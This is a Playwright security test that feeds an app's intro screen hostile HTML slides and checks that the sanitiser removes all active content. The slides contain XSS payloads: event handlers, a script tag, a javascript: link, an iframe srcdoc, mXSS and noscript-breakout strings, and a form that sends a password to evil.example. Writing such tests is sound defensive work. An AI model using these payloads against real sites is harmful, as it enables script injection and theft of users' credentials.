import type { Page } from '@playwright/test';
import { expect, expectAccessible, test } from './peers.ts';

const shownScreen = '.nav-view > .screen:not([hidden])';

/** Each would set `window.__slideRan` (or show a dialog) if any of it ran. */
const HOSTILE_SLIDES = [
  '<h2>Handlers</h2>' +
    '<p onclick="window.__slideRan = \'onclick\'">Tap here</p>' +
    '<img src="/RiRazevivWS/Content/intro/missing.svg" alt="gone" onerror="window.__slideRan = \'onerror\'">' +
    '<svg><image href="x" onerror="window.__slideRan = \'svg\'"></image></svg>',
  '<h2>Scripts</h2>' +
    '<script>window.__slideRan = "script"</script>' +
    '<a class="hostile-link" href="javascript:window.__slideRan = \'link\'">Read more</a>' +
    '<iframe srcdoc="<script>parent.__slideRan = \'frame\'</script>"></iframe>' +
    '<object data="javascript:alert(1)"></object>',
  '<h2>Forms</h2>' +
    '<p style="position:fixed;inset:0;background:red">Cover</p>' +
    '<form action="https://evil.example/steal"><input name="password"><button>Send</button></form>' +
    '<form><math><mtext></form><form><mglyph><style></math><img src onerror="alert(\'mxss\')">' +
    '<noscript><p title="</noscript><img src onerror=alert(\'noscript\')>"></p></noscript>',
];

/** The peers' own intro reply, its pages replaced by hostile ones. */
async function serveHostileSlides(page: Page): Promise<void> {
  await page.route('**/RiRazevivWS/api/getIntropage', async (route) => {
    const response = await route.fetch();
    expect(response.ok()).toBe(true);
    await route.fulfill({ response, json: { pages: HOSTILE_SLIDES.map((body) => ({ body })) } });
  });
}

test('hostile intro slides show their text and run nothing', async ({ page, policyViolations }) => {
  const dialogs: string[] = [];
  page.on('dialog', (dialog) => {
    dialogs.push(dialog.message());
    void dialog.dismiss();
  });
  const problems: string[] = [];
  page.on('pageerror', (error) => problems.push(error.message));
  page.on('console', (message) => {
    // The missing picture is looked for (its address is the peers'), and the policy's reports are
    // checked below with their sources; nothing else may complain.
    const text = message.text();
    const known =
      text.startsWith('Failed to load resource') ||
      text.includes('Content Security Policy directive');
    if (message.type() === 'error' && !known) {
      problems.push(text);
    }
  });
  await serveHostileSlides(page);

  await page.goto('/');
  const intro = page.locator(shownScreen);
  await expect(intro).toHaveAttribute('data-state', 'intro');
  const slides = intro.locator('.slide');
  await expect(slides).toHaveCount(3);
  await expect(slides.locator('h2')).toHaveText(['Handlers', 'Scripts', 'Forms']);
  await expect(slides.nth(0)).toContainText('Tap here');
  await expect(intro.locator('.intro-bar')).toBeVisible();
  await expectAccessible(page);

  const active = intro.locator(
    '.slide :is(script, iframe, object, form, input, button, math, svg, style, noscript, [style], [onerror], [onclick], [srcdoc])',
  );
  await expect(active).toHaveCount(0);
  await expect(intro.locator('.slide a[href^="javascript:" i]')).toHaveCount(0);

  await slides.nth(0).getByText('Tap here').click();
  await intro.getByRole('button', { name: 'NEXT' }).click();
  await intro.locator('.slide a').getByText('Read more').click();
  await intro.getByRole('button', { name: 'NEXT' }).click();
  await expect(intro.getByRole('button', { name: 'CONTINUE' })).toBeVisible();
  await expect(intro.locator('.intro-slide').nth(2)).toContainText('Cover');

  expect(await page.evaluate(() => Reflect.get(window, '__slideRan') as unknown)).toBeUndefined();
  expect(dialogs).toEqual(['onesignal failed']);
  expect(problems).toEqual([]);
  // The sanitiser's parse of the markup is reported (the policy is there too); nothing the page
  // drew was refused, as nothing of that sort was left in it.
  const sanitiser = /\/assets\/purify\.[^/]*\.js:/;
  for (const violation of policyViolations.take()) {
    expect(violation).toMatchObject({
      blocked: 'inline',
      source: expect.stringMatching(sanitiser),
    });
  }
  await expect(page).toHaveURL(/main\.html#\/intro$/);
});
